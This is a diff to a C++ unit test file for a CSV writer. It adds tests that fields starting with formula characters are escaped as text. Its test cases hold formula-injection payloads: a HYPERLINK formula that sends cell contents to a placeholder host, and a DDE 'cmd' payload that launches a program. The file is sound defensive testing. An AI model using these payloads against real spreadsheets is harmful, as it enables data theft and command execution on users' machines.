@@ -89,10 +89,40 @@ TEST(Csv, CellsAreQuotedOnlyWhereNeeded) {
     EXPECT_EQ(ChampCsv("", true), "\"\"");
 }
 
+// A field a spreadsheet would evaluate is written as text: a single quote
+// before it, in quotes. Quotes already in front of such a byte get one more,
+// so that reading gives back any field exactly; other fields are left alone.
+TEST(Csv, FieldsASpreadsheetWouldEvaluateAreWrittenAsText) {
+    struct Cas {
+        std::string champ, ecrit;
+    };
+    const Cas cas[] = {
+        {"=HYPERLINK(\"http://x/?\"&A1,\"y\")", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\""},
+        {"+1+cmd|' /C calc'!A0", "\"'+1+cmd|' /C calc'!A0\""},
+        {"-2+3", "\"'-2+3\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\t=1", "\"'\t=1\""},
+        {"\r=1", "\"'\r=1\""},
+        {"'=1", "\"''=1\""},
+        {"''-", "\"'''-\""},
+        {"'abc", "'abc"},
+        {"a=b", "a=b"},
+        {"http://a/?q=-1", "http://a/?q=-1"},
+        {"'", "'"},
+    };
+    for (const Cas& c : cas) {
+        EXPECT_EQ(ChampCsv(c.champ), c.ecrit) << c.champ;
+        const auto relu = LitCsv(c.ecrit);
+        ASSERT_EQ(relu.size(), 1u) << c.champ;
+        EXPECT_EQ(SansGardeTableur(relu[0].Champs.at(0)), c.champ);
+    }
+}
+
 // Whatever the cells hold, writing them with ChampCsv and reading the text
-// back gives them again.
+// back gives them again once the spreadsheet guard is taken off; as read, no
+// cell starts with a byte a spreadsheet would evaluate.
 TEST(Csv, WrittenCellsReadBackUnchanged) {
-    const std::string alphabet[] = {"a", ",", "\"", "\n", "\r", "\r\n", " ", "\xC3\xA9", ""};
+    const std::string alphabet[] = {"a", ",", "\"", "\n", "\r", "\r\n", " ", "\xC3\xA9", "", "=", "'", "-", "@", "\t", "+"};
     std::uint64_t graine = 12345;
     auto tire = [&](std::uint64_t k) {
         graine = graine * 6364136223846793005ull + 1442695040888963407ull;
@@ -109,7 +139,13 @@ TEST(Csv, WrittenCellsReadBackUnchanged) {
             }
             texte += tire(2) ? "\r\n" : "\n";
         }
-        EXPECT_EQ(Champs(LitCsv(texte)), lignes) << texte;
+        Lignes relues = Champs(LitCsv(texte));
+        for (auto& l : relues)
+            for (auto& c : l) {
+                EXPECT_FALSE(!c.empty() && std::string_view("=+-@\t\r").find(c[0]) != std::string_view::npos) << c;
+                c = std::string(SansGardeTableur(c));
+            }
+        EXPECT_EQ(relues, lignes) << texte;
     }
 }
 
